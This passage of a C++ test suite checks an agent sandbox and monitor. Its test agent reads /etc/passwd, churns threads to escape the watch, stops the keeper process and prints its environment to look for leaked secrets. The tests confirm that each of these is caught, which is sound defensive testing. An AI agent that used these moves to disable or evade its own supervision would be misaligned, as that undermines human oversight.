      EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    }
  }
}

TEST_F(RunProgramTest, AQuestionHoldsAProcessWhoseMainThreadEnded) {
#ifndef OXLAN_TEST_ENDPOINTS
  GTEST_SKIP() << "needs a build with OXLAN_TEST_ENDPOINTS=ON, whose program may be told how to hold";
#endif
  for (const std::string& means : offered_hold_means()) question_holds_a_leaderless_process(means);
}

// The same hold by a user who is not root, whose only means is a ptrace stop of each live thread.
TEST_F(RunProgramTest, AQuestionHoldsAProcessWhoseMainThreadEndedAsAUserWhoIsNotRoot) {
#ifndef OXLAN_TEST_ENDPOINTS
  GTEST_SKIP() << "needs a build with OXLAN_TEST_ENDPOINTS=ON, whose program may be told how to hold";
#endif
  if (::geteuid() == 0 && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
  question_holds_a_leaderless_process("ptrace");
}

// A process whose main thread has ended, read through a thread that runs on, is read through
// another when that one ends meanwhile: threads that keep ending and starting anew do not keep
// what the process holds from the watch.
TEST_F(RunProgramTest, AProcessWhoseThreadsKeepEndingIsStillRead) {
  const fs::path pids_file = home / "agent-pids";
  const Outcome run = oxlan({"darize", "run", "--timeout", "20", "--policy", "web_scrape", OXLAN_TEST_AGENT,
                             pids_file.string(), "0", "0", "15", "leaderless-churn"});
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
  const std::vector<pid_t> pids = written_pids(pids_file);
  ASSERT_EQ(pids.size(), 1u);
  const std::string churning = "Watch failed: cannot read the open files of process " + std::to_string(pids.front()) +
                               ": its threads keep ending";
  EXPECT_TRUE(has_line(run.out, "  [KILL]  File access: /etc/passwd") || has_line(run.out, "  [KILL]  " + churning))
      << run.out;
  EXPECT_EQ(run.out.find("Timeout exceeded"), std::string::npos) << run.out;
  expect_gone(pids.front());
}

// The memory of a first process whose main thread has ended is that of the threads that run on,
// and counts against the policy's limit (api_interaction: 128 MB).
TEST_F(RunProgramTest, MemoryOfAProcessWhoseMainThreadEndedCounts) {
  const fs::path pids_file = home / "agent-pids";
  const Outcome run = oxlan({"darize", "run", "--timeout", "30", "--policy", "api_interaction", OXLAN_TEST_AGENT,
                             pids_file.string(), "0", "0", "25", "leaderless-self+allocate=400"});
  EXPECT_TRUE(has_line_like(run.out, "  [KILL]  Memory limit exceeded: ", "MB > 128MB")) << run.out;
  EXPECT_TRUE(has_line(run.out, "  Status:      KILLED")) << run.out;
  const std::vector<pid_t> pids = written_pids(pids_file);
  ASSERT_EQ(pids.size(), 1u);
  expect_gone(pids.front());
}

// A run whose first process has ended its main thread (a thread of it runs on, holding the output
// pipes, or having handed them to a process outside the tree) ends as any other: the summary
// follows the stop at once, and the program ends right after it.
TEST_F(RunProgramTest, ARunWhoseFirstProcessEndedItsMainThreadEndsWithItsSummary) {
  const fs::path socket_path = home / "hand.sock";
  const struct {
    std::string ending;
    std::string mode;
    std::string policy;
    std::string timeout;
    int signal;
    std::string shown;
  } cases[] = {
      {"a KILL verdict", "leaderless-self+passwd", "web_scrape", "60", 0, "  [KILL]  File access: /etc/passwd"},
      {"the time-out", "leaderless-self", "web_scrape", "3", 0, "  [KILL]  Timeout exceeded: 3s"},
      {"SIGINT", "leaderless-self", "web_scrape", "60", SIGINT, "  [KILL]  Interrupted by SIGINT"},
      {"SIGTERM", "leaderless-self", "web_scrape", "60", SIGTERM, "  [KILL]  Interrupted by SIGTERM"},
      {"a KILL verdict, its output handed on", "leaderless-self+hand=" + socket_path.string() + "+passwd", "web_scrape",
       "60", 0, "  [KILL]  File access: /etc/passwd"},
  };
  int case_number = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.ending);
    if (c.signal != 0 && oxlan::testing::signal_ignored_here(c.signal)) continue;
    // A process outside the run that takes the agent's output descriptors and holds them.
    fs::remove(socket_path);
    const int listener = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    std::strncpy(address.sun_path, socket_path.c_str(), sizeof address.sun_path - 1);
    ASSERT_EQ(::bind(listener, reinterpret_cast<const sockaddr*>(&address), sizeof address), 0);
    ASSERT_EQ(::listen(listener, 1), 0);
    const fs::path pids_file = home / ("agent-pids-" + std::to_string(++case_number));
    SignalledRun run(oxlan_argv({"darize", "run", "--timeout", c.timeout, "--policy", c.policy, OXLAN_TEST_AGENT,
                                 pids_file.string(), "0", "0", "60", c.mode}),
                     oxlan_options({}));
    ASSERT_TRUE(run.started());
    ASSERT_TRUE(oxlan::testing::eventually([&] { return slurp(pids_file).find("ready") != std::string::npos; }))
        << run.finish().out;
    std::vector<int> held;
    if (c.mode.find("+hand=") != std::string::npos) {
      const int taker = ::accept4(listener, nullptr, nullptr, SOCK_CLOEXEC);
      ASSERT_GE(taker, 0);
      held = oxlan::testing::receive_descriptors(taker, 2);
      ::close(taker);
      ASSERT_EQ(held.size(), 2u);
    }
    if (c.signal != 0) {
      ASSERT_EQ(::kill(run.pid(), c.signal), 0);
    }
    ASSERT_TRUE(run.wait_for_text(c.shown)) << run.output();
    const auto stopped = std::chrono::steady_clock::now();
    ASSERT_TRUE(run.wait_for_text("  Warnings:    ")) << run.output();
    // Without waiting out the agent's output (it would hold it for a minute): the tree is stopped,
    // and nothing of it is left. The stop and the bounded wait for the output take a few seconds on
    // loaded cores (4.4 s seen at load 25).
    EXPECT_LT(std::chrono::steady_clock::now() - stopped, std::chrono::seconds(10)) << run.output();
    EXPECT_TRUE(run.ends_within(std::chrono::seconds(5))) << "the program did not end after its summary";
    const auto ended = run.finish();
    EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
    for (const int fd : held) ::close(fd);
    ::close(listener);
    const std::vector<pid_t> pids = written_pids(pids_file);
    ASSERT_EQ(pids.size(), 1u);
    expect_gone(pids.front());
  }
}

// The process that frees a held tree should the program end (its keeper, "oxlan-keeper") of the
// run `runner`, found by the hold cgroup's files it holds open; 0 when there is none.
pid_t keeper_of(pid_t runner) {
  const std::string hold = "oxlan-hold-" + std::to_string(runner);
  const auto table = proc_info::ProcessTable::scan(proc_info::kSystemProcRoot);
  if (!table) return 0;
  for (const auto& [pid, entry] : table->entries()) {
    if (entry.name != "oxlan-keeper") continue;
    std::error_code error;
    for (fs::directory_iterator fd("/proc/" + std::to_string(pid) + "/fd", error);
         !error && fd != fs::directory_iterator(); fd.increment(error)) {
      std::error_code unreadable;
      const std::string target = fs::read_symlink(fd->path(), unreadable).string();
      if (target.find(hold + "/") != std::string::npos || target.find(hold + "-") != std::string::npos) return pid;
    }
  }
  return 0;
}

// The means that hold by a cgroup, which a keeper frees should the program end.
std::vector<std::string> cgroup_hold_means() {
  std::vector<std::string> means = offered_hold_means();
  std::erase_if(means, [](const std::string& word) { return word == "ptrace" || word == "any"; });
  return means;
}

// A keeper killed or stopped from outside while a question holds the tree would leave it frozen
// for good should the program then be killed: the run looks at it with the hold, and ends KILLED,
// the tree taken down with it and nothing left frozen.
TEST_F(RunProgramTest, AKeeperKilledOrStoppedWhileAQuestionWaitsBreaksTheFreeze) {
  const std::vector<std::string> means = cgroup_hold_means();
  if (means.empty()) GTEST_SKIP() << "no cgroup may be made here for a hold";
  for (const std::string& one : means) {
    for (const int signal : {SIGKILL, SIGSTOP}) {
      SCOPED_TRACE(one + ", the keeper sent SIG" + ::sigabbrev_np(signal));
      LoopbackListener listener;
      const fs::path pids_file = home / ("agent-pids-" + one + "-" + std::to_string(signal));
      int keys = -1;
      const std::unique_ptr<SignalledRun> asking = supervised_agent(
          one, {pids_file.string(), "2", std::to_string(listener.port()), "60", "connect-when-ready"}, keys);
      ASSERT_TRUE(asking && asking->started());
      SignalledRun& run = *asking;
      ASSERT_TRUE(asked_about(run, keys, "Target:    127.0.0.1:" + std::to_string(listener.port())))
          << run.finish().out;
      const pid_t keeper = keeper_of(run.pid());
      ASSERT_NE(keeper, 0);
      ASSERT_EQ(::kill(keeper, signal), 0);
      const auto ended = run.finish();
      ::close(keys);
      const std::string why = "Freeze broken: process " + std::to_string(keeper) +
                              ", which frees the agent should this program end, " +
                              (signal == SIGKILL ? "has ended" : "is stopped");
      EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
      EXPECT_TRUE(has_line(ended.out, "  Reason:      " + why)) << ended.out;
      EXPECT_TRUE(hold_folders_of(run.pid()).empty());
      EXPECT_FALSE(runs_on(keeper)) << "the stopped keeper outlived the run";
      if (lives(keeper)) ::kill(keeper, SIGKILL);
      EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
    }
  }
}

// A keeper that the agent stopped (it is the program's own, of the same user) never reads the end
// of its run: the run ends it, whether or not a question then found it stopped.
TEST_F(RunProgramTest, AKeeperTheAgentStoppedIsGoneWithTheRun) {
  const std::vector<std::string> means = cgroup_hold_means();
  if (means.empty()) GTEST_SKIP() << "no cgroup may be made here for a hold";
  for (const std::string& one : means) {
    for (const bool asks : {false, true}) {
      SCOPED_TRACE(one + (asks ? ", then a question" : ""));
      LoopbackListener listener;
      const fs::path pids_file = home / ("agent-pids-" + one + (asks ? "-asks" : ""));
      const std::vector<std::string> words{"darize",
                                           "run",
                                           "--mode",
                                           asks ? "supervised" : "autonomous",
                                           "--timeout",
                                           "60",
                                           "--policy",
                                           "api_interaction",
                                           OXLAN_TEST_AGENT,
                                           pids_file.string(),
                                           "0",
                                           asks ? std::to_string(listener.port()) : "0",
                                           "1",
                                           "stop-keeper"};
      // The agent's start may be asked about before it stops the keeper: that question is
      // allowed, and the connection it makes once the keeper is stopped is asked about next.
      const Outcome run =
          oxlan(words, {{"OXLAN_TEST_HOLD", one}}, asks ? std::optional<std::string>("2\n") : std::nullopt);
      const std::string written = slurp(pids_file);
      const std::size_t at = written.find("keeper ");
      ASSERT_NE(at, std::string::npos) << written << run.out;
      const std::string keeper_text = written.substr(at + 7, written.find('\n', at) - at - 7);
      ASSERT_NE(keeper_text, "none") << run.out;
      const pid_t keeper = std::stoi(keeper_text);
      if (asks) {
        EXPECT_TRUE(has_line(run.out, "  Reason:      Freeze failed: cannot hold the agent: process " + keeper_text +
                                          ", which frees the agent should this program end, is stopped"))
            << run.out;
      } else {
        EXPECT_TRUE(has_line(run.out, "  Exit code:   0")) << run.out;
      }
      EXPECT_TRUE(oxlan::testing::eventually([&] { return !lives(keeper); }, std::chrono::seconds(2)))
          << "the stopped keeper outlived the run";
      if (lives(keeper)) ::kill(keeper, SIGKILL);
    }
  }
}

// ---- A supervised answer decides the act it was shown for ----

// Empties `folder` (what a run as this user left there), so that another user starts afresh in it.
void empty_folder(const fs::path& folder) {
  for (const fs::directory_entry& entry : fs::directory_iterator(folder)) fs::remove_all(entry.path());
}

// Runs `road` as this test's user, then, when that one is root, again as a user who is not root
// (whose holds differ) that `make_other` makes later programs start as, in `home` emptied of what
// the first road left; false when this machine cannot start that user.
bool on_each_users_road(const fs::path& home, const std::function<bool()>& make_other,
                        const std::function<void()>& road) {
  {
    SCOPED_TRACE("as this user");
    road();
  }
  if (::geteuid() != 0) return true;  // this user's road was a road of a user who is not root
  empty_folder(home);
  if (!make_other()) return false;
  SCOPED_TRACE("as a user who is not root");
  road();
  return true;
}

constexpr char kNoOtherUser[] = "needs real root and setpriv to run oxlan as another user";

// Answers "2" to every question of `run` (`answered` of them answered so far) until `done`;
// false when the run ended first, or at a generous bound.
bool allow_until(SignalledRun& run, int keys, std::size_t& answered, const std::function<bool()>& done) {
  const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(60);
  while (std::chrono::steady_clock::now() < until) {
    if (done()) return true;
    if (question_count(run.output_now()) > answered) {
      if (::write(keys, "2\n", 2) != 2) return false;
      ++answered;
    } else if (run.ends_within(std::chrono::milliseconds(10))) {
      return done();
    }
  }
  return false;
}

// Whether the last question `run` put is still open and shows `target`.
bool open_question_about(SignalledRun& run, std::size_t answered, const std::string& target) {
  const std::string& shown = run.output_now();
  return question_count(shown) > answered &&
         shown.find(target, shown.rfind("Action requires approval:")) != std::string::npos;
}

// How long the person takes to answer: long enough for the watch to look at the held agent, which
// it does as soon as the question shows and every half second while it waits.
constexpr auto kPersonsPause = std::chrono::seconds(1);

// Runs `argv`, a supervised run, with `options`, and answers its questions with `answers` in
// turn, each after a person's pause; an empty answer ends the input instead (no answer).
SignalledRun::Ended answered_slowly(const std::vector<std::string>& argv, common::ProcessOptions options,
                                    const std::vector<std::string>& answers) {
  int keys[2];
  if (::pipe2(keys, O_CLOEXEC) != 0) return {};
  options.input_fd = keys[0];
  SignalledRun run(argv, options);
  ::close(keys[0]);
  int typing = keys[1];
  for (std::size_t i = 0; i < answers.size() && run.started(); ++i) {
    if (!run.wait_for_text("Your choice [1/2/3]: ", i + 1)) break;
    std::this_thread::sleep_for(kPersonsPause);
    if (answers[i].empty()) {
      ::close(std::exchange(typing, -1));
      break;
    }
    const std::string line = answers[i] + "\n";
    if (::write(typing, line.data(), line.size()) != static_cast<ssize_t>(line.size())) break;
  }
  const SignalledRun::Ended ended = run.started() ? run.finish() : SignalledRun::Ended{};
  if (typing >= 0) ::close(typing);
  return ended;
}

// How many of the acts allowed in `shown` are reads of a shared library.
std::size_t library_reads_allowed(const std::string& shown) {
  constexpr std::string_view kRead = "[ALLOW] File access: ";
  std::size_t count = 0;
  for (std::size_t at = shown.find(kRead); at != std::string::npos; at = shown.find(kRead, at + 1)) {
    const std::string_view path = std::string_view(shown).substr(at + kRead.size());
    if (path.substr(0, path.find('\n')).find(".so") != std::string_view::npos) ++count;
  }
  return count;
}

// The answer decides the act it was shown for, and that act's verdict line follows it before
// anything about a later act: refused (or left without an answer at the end of input, whose
// line is then ended), the command is frozen and stopped under its own rule, and the child seen
// while the question waited is never reported as refused; allowed, the command's line comes
// first, then the question about the child. Every act judged counts once.
TEST_F(RunProgramTest, TheAnswerDecidesTheActItWasShownFor) {
  const bool both = on_each_users_road(
      home.path(), [this] { return run_as_nobody(); },
      [&] {
        const std::vector<std::string> argv =
            oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "20", "sh", "-c", "sleep 2"});
        for (const std::string answer : {"1", ""}) {
          SCOPED_TRACE(answer.empty() ? "no answer: the end of input" : "answered " + answer);
          const auto run = answered_slowly(argv, oxlan_options({}), {answer});
          EXPECT_TRUE(has_line_like(run.out, "  [FREEZE", "] Process execution: sh")) << run.out;
          EXPECT_TRUE(
              has_line(run.out, "          Rule: [SUPERVISED] Blocked by user: Quarantine on unexpected interpreter"))
              << run.out;
          EXPECT_TRUE(has_line(
              run.out, "  Reason:      QUARANTINE: [SUPERVISED] Blocked by user: Quarantine on unexpected interpreter"))
              << run.out;
          EXPECT_EQ(run.out.find("Child process: sleep"), std::string::npos) << run.out;
          EXPECT_TRUE(has_line(run.out, "  Events:      1 checked")) << run.out;
          EXPECT_TRUE(has_line(run.out, "  Allowed:     0")) << run.out;
          EXPECT_TRUE(has_line(run.out, "  Denied:      1")) << run.out;
          if (answer.empty()) {
            EXPECT_TRUE(has_line(run.out, "    Your choice [1/2/3]: ")) << run.out;
          }
        }
        // The shell forks before it starts `sleep`: a look that falls between the two meets the
        // child still named "sh", a third act with a question of its own, answered too.
        SignalledRun::Ended allowed;
        oxlan::testing::watched_throughout([&] {
          allowed = answered_slowly(argv, oxlan_options({}), {"2", "2", "2", "2", "2", "2"});
          return allowed.out;
        });
        const std::size_t command = allowed.out.find("[ALLOW] Process execution: sh\n");
        const std::size_t asked = allowed.out.find("Target:    sleep\n");
        ASSERT_NE(command, std::string::npos) << allowed.out;
        ASSERT_NE(asked, std::string::npos) << allowed.out;
        EXPECT_LT(command, asked) << allowed.out;
        EXPECT_LT(asked, allowed.out.find("[ALLOW] Child process: sleep\n")) << allowed.out;
        // A look that meets `sleep` between its start and its main sees the loader holding a
        // shared library open: an act with a question of its own, allowed too.
        const std::size_t libraries = library_reads_allowed(allowed.out);
        const std::size_t acts = question_count(allowed.out);
        if (acts == 3 + libraries) {
          EXPECT_LT(allowed.out.find("[ALLOW] Child process: sh\n"), asked) << allowed.out;
        } else {
          EXPECT_EQ(acts, 2u + libraries) << allowed.out;
        }
        EXPECT_TRUE(has_line(allowed.out, "  Events:      " + std::to_string(acts) + " checked")) << allowed.out;
        EXPECT_TRUE(has_line(allowed.out, "  Allowed:     " + std::to_string(acts))) << allowed.out;
        EXPECT_TRUE(has_line(allowed.out, "  Status:      COMPLETED SAFELY")) << allowed.out;
      });
  if (!both) GTEST_SKIP() << kNoOtherUser;
}

// An agent opens a file of the test's and, a millisecond later, /etc/passwd: refused, the question
// about the first file ends the run with that file and its rule; the second, seen while the question
// waited, is no part of the person's answer and is never reported.
TEST_F(RunProgramTest, ABlockNamesTheFileItWasAskedAboutNotTheNextOne) {
  const bool both = on_each_users_road(
      home.path(), [this] { return run_as_nobody(); },
      [&] {
        const fs::path pids_file = home / "agent-pids";
        // As the watch names it: the path the kernel gives.
        const std::string first = fs::canonical(home.write("agent-pids.first", "the first file\n")).string();
        int keys[2];
        ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
        common::ProcessOptions options = oxlan_options({});
        options.input_fd = keys[0];
        SignalledRun run(oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "60", OXLAN_TEST_AGENT,
                                     pids_file.string(), "0", "0", "30", "two-files"}),
                         options);
        ::close(keys[0]);
        ASSERT_TRUE(run.started());
        std::size_t answered = 0;
        ASSERT_TRUE(allow_until(run, keys[1], answered, [&] {
          return slurp(pids_file).find("ready\n") != std::string::npos;
        })) << run.finish().out;
        ASSERT_EQ(::kill(written_pids(pids_file).front(), SIGUSR1), 0);
        ASSERT_TRUE(allow_until(run, keys[1], answered, [&] {
          return open_question_about(run, answered, "Target:    " + first + "\n");
        })) << run.finish().out;
        std::this_thread::sleep_for(kPersonsPause);
        ASSERT_EQ(::write(keys[1], "1\n", 2), 2);
        const auto ended = run.finish();
        ::close(keys[1]);
        EXPECT_TRUE(has_line_like(ended.out, "  [FREEZE] File access: ", first)) << ended.out;
        EXPECT_TRUE(
            has_line(ended.out, "          Rule: [SUPERVISED] Blocked by user: Default policy (no rule matched)"))
            << ended.out;
        EXPECT_TRUE(has_line(
            ended.out, "  Reason:      QUARANTINE: [SUPERVISED] Blocked by user: Default policy (no rule matched)"))
            << ended.out;
        EXPECT_EQ(ended.out.find("File access: /etc/passwd"), std::string::npos) << ended.out;
        // Every other question was allowed: each act counts once.
        EXPECT_TRUE(has_line(ended.out, "  Events:      " + std::to_string(answered + 1) + " checked")) << ended.out;
        EXPECT_TRUE(has_line(ended.out, "  Allowed:     " + std::to_string(answered))) << ended.out;
        EXPECT_TRUE(has_line(ended.out, "  Denied:      1")) << ended.out;
        EXPECT_EQ(kill_survivors(pids_file.string()), 0u);
      });
  if (!both) GTEST_SKIP() << kNoOtherUser;
}

// A question still open at the run's time-out ends the run as a time-out: nobody refused anything.
TEST_F(RunProgramTest, AQuestionOpenAtTheTimeOutEndsTheRunAsATimeOut) {
  int roads = 0;
  const bool both = on_each_users_road(
      home.path(), [this] { return run_as_nobody(); },
      [&] {
        const std::string mark = "unanswered-" + std::to_string(::getpid()) + "-" + std::to_string(++roads);
        int keys[2];
        ASSERT_EQ(::pipe2(keys, O_CLOEXEC), 0);
        common::ProcessOptions options = oxlan_options({});
        options.input_fd = keys[0];
        SignalledRun run(
            oxlan_argv({"darize", "run", "--mode", "supervised", "--timeout", "4", "sh", "-c", "sleep 30; : " + mark}),
            options);
        ::close(keys[0]);
        ASSERT_TRUE(run.started());
        ASSERT_TRUE(run.wait_for_text("Your choice [1/2/3]: ")) << run.finish().out;
        const auto ended = run.finish();
        ::close(keys[1]);
        EXPECT_TRUE(has_line(ended.out, "    Your choice [1/2/3]: ")) << ended.out;
        EXPECT_TRUE(has_line(ended.out, "  [KILL]  Timeout exceeded: 4s")) << ended.out;
        EXPECT_TRUE(has_line(ended.out, "  Status:      KILLED")) << ended.out;
        EXPECT_TRUE(has_line(ended.out, "  Reason:      Timeout exceeded (4s)")) << ended.out;
        EXPECT_EQ(ended.out.find("Blocked by user"), std::string::npos) << ended.out;
        EXPECT_EQ(ended.out.find("[FREEZE"), std::string::npos) << ended.out;
        EXPECT_EQ(kill_survivors(mark), 0u);
      });
  if (!both) GTEST_SKIP() << kNoOtherUser;
}

// The alert channels' and the colony's secrets stay with oxlan on every road that starts an agent:
// an agent that prints its environment shows none of them, through `darize run` and the engine's
// `darize --run`, as this user and as one who is not root; on the container road the engine's
// client is handed none, in its environment or on its command line.
TEST_F(RunProgramTest, NoRoadHandsTheAgentTheAlertOrColonySecrets) {
  const std::vector<std::pair<std::string, std::string>> secrets = {{"OXLAN_SMTP_PASS", "mail-pass-9f31"},
                                                                    {"OXLAN_TELEGRAM_TOKEN", "123456:TokenOfTheBot"},
                                                                    {"COLONY_SECRET", "colony-key-77c2"}};
  // An engine whose client writes down the environment each `docker run` is given, then answers
  // as the fake one does.
  const fs::path engine = home / "engine";
  fs::create_directories(engine);
  std::ofstream(engine / "docker") << "#!/bin/sh\nif [ \"${1:-}\" = run ]; then env >>\"$CLIENT_ENVIRONMENT\"; fi\n"
                                   << "exec \"$FAKE_DOCKER\" \"$@\"\n";
  fs::permissions(engine / "docker", fs::perms::owner_exec | fs::perms::group_exec | fs::perms::others_exec,
                  fs::perm_options::add);
  // The engine's road asks nothing on a first run.
  fs::create_directories(home / ".oxlan");
  std::ofstream(home / ".oxlan" / "config.json") << R"({"mode": "balanced", "first_run_complete": true})";
  const auto secret_in = [&](const std::string& text) {
    for (const auto& [name, value] : secrets) {
      if (text.find(value) != std::string::npos || text.find(name + "=") != std::string::npos) return name;
    }
    return std::string();
  };
  // The agent prints what it was given of these (the run shows only the first lines of its output).
  std::vector<std::string> agent = {"printenv", "HOME"};
  for (const auto& secret : secrets) agent.push_back(secret.first);
  std::vector<std::string> roads[] = {{"darize", "run", "--policy", "web_scrape"}, {"darize", "--run"}};
  for (std::vector<std::string>& words : roads) words.insert(words.end(), agent.begin(), agent.end());
  int round = 0;
  for (const bool nobody : {false, true}) {
    if (nobody && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (nobody && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    if (nobody) {
      // The per-user folder the first rounds made is handed on: only the user's own is used.
      ASSERT_EQ(::chown((home / ".oxlan").c_str(), 65534, 65534), 0);
      for (const fs::directory_entry& own : fs::recursive_directory_iterator(home / ".oxlan")) {
        ASSERT_EQ(::lchown(own.path().c_str(), 65534, 65534), 0) << own.path();
      }
    }
    for (const std::vector<std::string>& words : roads) {
      for (const bool container : {false, true}) {
        SCOPED_TRACE(common::text::join(words, " ") + (container ? ", in a container" : ", on the host") +
                     (nobody ? ", as nobody" : ""));
        const std::string tag = std::to_string(++round);
        const fs::path client_environment = home / ("client-environment-" + tag);
        const fs::path client_calls = home / ("docker-calls-" + tag);
        std::vector<std::pair<std::string, std::string>> env = secrets;
        env.insert(env.end(), {{"PATH", engine.string() + ":" + fakes_dir().string() + ":/usr/bin:/bin"},
                               {"FAKE_DOCKER", (fakes_dir() / "docker").string()},
                               {"FAKE_DOCKER_EXIT_info", container ? "0" : "1"},
                               {"FAKE_DOCKER_STDOUT_images", "3f2a1b"},
                               {"FAKE_DOCKER_STDOUT_inspect", "424242"},
                               {"FAKE_DOCKER_ARGS", client_calls.string()},
                               {"CLIENT_ENVIRONMENT", client_environment.string()}});
        const Outcome run = oxlan(words, env);
        EXPECT_EQ(run.exit_code, 0) << run.out;
        EXPECT_EQ(secret_in(run.out), "") << run.out;
        if (!container) {
          // The agent's own output: what it was given.
          EXPECT_NE(run.out.find(home.path().string() + "\n"), std::string::npos) << run.out;
          continue;
        }
        const std::string calls = slurp(client_calls);
        EXPECT_NE(calls.find("run --rm --name "), std::string::npos) << calls;
        EXPECT_EQ(secret_in(calls), "") << calls;
        const std::string environment = slurp(client_environment);
        EXPECT_NE(environment.find("CLIENT_ENVIRONMENT="), std::string::npos);
        EXPECT_EQ(secret_in(environment), "") << environment;
      }
    }
  }
}

// ---- An output that nobody reads ----

// An output that nobody reads while a run goes on: a pseudo-terminal whose screen side is not
// read (or paused), or a named pipe whose reader waits. The test keeps a writing end of its own, so that what
// the run wrote is all there to read once it has ended.
class UnreadOutput {
 public:
  // A named pipe made at `fifo`; none: a pseudo-terminal.
  explicit UnreadOutput(const std::optional<fs::path>& fifo) : terminal_(!fifo) {
    if (terminal_) {
      if (!open_pseudo_terminal(screen_, writer_)) return;
      // Keys typed are not shown: the screen holds only what the run wrote.
      termios settings{};
      if (::tcgetattr(writer_, &settings) != 0) return;
      settings.c_lflag &= ~static_cast<tcflag_t>(ECHO);
      if (::tcsetattr(writer_, TCSANOW, &settings) != 0) return;
      path_ = ::ptsname(screen_);
      return;
    }
    path_ = fifo->string();
    if (::mkfifo(path_.c_str(), 0600) != 0) return;
    screen_ = ::open(path_.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
    writer_ = ::open(path_.c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
  }
  ~UnreadOutput() {
    if (screen_ >= 0) ::close(screen_);
    if (writer_ >= 0) ::close(writer_);
  }
  UnreadOutput(const UnreadOutput&) = delete;
  UnreadOutput& operator=(const UnreadOutput&) = delete;

  bool ready() const { return screen_ >= 0 && writer_ >= 0 && !path_.empty(); }
  // Where the run's output is opened.
  const std::string& path() const { return path_; }
  // How many bytes the run wrote that wait in the named pipe (0 on a terminal).
  std::size_t waiting() const {
    int held = 0;
    return !terminal_ && ::ioctl(screen_, FIONREAD, &held) == 0 && held > 0 ? static_cast<std::size_t>(held) : 0;
  }
  // Pauses the terminal's output, as Ctrl+S does: nothing the run writes shows until it is read
  // again.
  bool pause() {
    paused_ = type("\x13");
    return paused_;
  }
  // Types `keys` on the terminal.
  bool type(std::string_view keys) { return ::write(screen_, keys.data(), keys.size()) == ssize_t(keys.size()); }
  // Reads what comes until `until` holds for all read so far (none: until the run has ended and
  // nothing more comes), and answers all read so far; a terminal's carriage returns left out.
  const std::string& read(SignalledRun& run, const std::function<bool(const std::string&)>& until = {}) {
    // Ctrl+Q: the terminal goes on.
    if (paused_ && type("\x11")) paused_ = false;
    const auto limit = std::chrono::steady_clock::now() + std::chrono::seconds(120);
    bool ended = false;
    std::vector<char> buffer(1 << 16);
    while (std::chrono::steady_clock::now() < limit) {
      pollfd ready{screen_, POLLIN, 0};
      if (::poll(&ready, 1, 20) > 0) {
        const ssize_t got = ::read(screen_, buffer.data(), buffer.size());
        for (ssize_t i = 0; i < got; ++i) {
          if (!terminal_ || buffer[static_cast<std::size_t>(i)] != '\r') read_ += buffer[static_cast<std::size_t>(i)];
        }
        if (got > 0) {
          if (until && until(read_)) break;
          continue;
        }
      }
      if (ended) break;
      ended = run.ends_within(std::chrono::milliseconds(1));
    }
    return read_;
  }

 private:
  bool terminal_;
  int screen_ = -1;  // the side that reads
  int writer_ = -1;
  std::string path_;
  std::string read_;
  bool paused_ = false;
};

// Whether the process `pid` that started at `start_time` is no longer running.
bool ended_or_replaced(pid_t pid, std::uint64_t start_time) {
  const auto entry = agent_entry(pid);
  return !entry || entry->ended() || entry->start_time != start_time;
}

// Where `wanted` stand among `lines`, each after the one before it: the position just past the
// last of them; npos when one is missing or out of order.
std::size_t lines_in_order(const std::vector<std::string>& lines, const std::vector<std::string>& wanted) {
  std::size_t at = 0;
  for (const std::string& one : wanted) {
    const auto found = std::find(lines.begin() + static_cast<std::ptrdiff_t>(at), lines.end(), one);
    if (found == lines.end()) return std::string::npos;
    at = static_cast<std::size_t>(found - lines.begin()) + 1;
  }
  return at;
}

// A terminal or a pipe that nobody reads while the run goes on holds back neither a KILL verdict
// nor the time-out: the agent is stopped at once while the run's lines wait. Once the output is
// read, it all comes whole and in order; what waits is bounded, and where lines had to be left
// out, a line says how many. As root, and as a user who is not root.
TEST_F(RunProgramTest, AnOutputNobodyReadsHoldsBackNeitherAVerdictNorTheTimeOut) {
  const struct {
    std::string name;
    bool terminal;
    long files;
    int depth;          // folders of 200 characters the files lie in, each line that much longer
    std::string words;  // what the agent does after opening its files
    long timeout;
    std::string stop;  // the run's line of its stop
    std::string reason;
  } cases[] = {
      // A terminal paused with Ctrl+S.
      {"a terminal, a KILL verdict", true, 1000, 0, "+passwd", 60, "  [KILL]  File access: /etc/passwd",
       "  Reason:      KILL: Kill on reading sensitive system paths"},
      // The lines of two thousand files eight folders down, about 3.7 MB, are more than the pipe
      // and the lines that may wait hold together (2 MiB) after one look alone, however few looks a
      // loaded machine allows before the time-out; two thousand new ones every 200 ms add more.
      {"a pipe, the time-out", false, 2000, 8, "+churn", 5, "  [KILL]  Timeout exceeded: 5s",
       "  Reason:      Timeout exceeded (5s)"},
  };
  for (const bool other_user : {false, true}) {
    if (other_user && ::geteuid() != 0) break;  // the first round ran as a user who is not root
    if (other_user && !run_as_nobody()) GTEST_SKIP() << "needs real root and setpriv to run oxlan as another user";
    for (const auto& c : cases) {
      SCOPED_TRACE(c.name + (other_user ? ", as a user who is not root" : ""));
      fs::path folder = home.path();
      for (int depth = 0; depth < c.depth; ++depth) {
        folder /= std::string(200, 'd');
        fs::create_directories(folder);
        fs::permissions(folder, fs::perms::all);  // the other user's agent makes its files there too
      }
      const fs::path pids_file = folder / ("agent-pids-" + std::to_string(c.files) + (other_user ? "-other" : ""));
      UnreadOutput output(c.terminal ? std::nullopt : std::optional<fs::path>(pids_file.string() + ".output"));
      ASSERT_TRUE(output.ready());
      if (c.terminal) {
        ASSERT_TRUE(output.pause());
      }
      std::vector<std::string> argv{"/bin/sh", "-c", "out=$1; shift; exec \"$@\" >\"$out\"", "sh", output.path()};
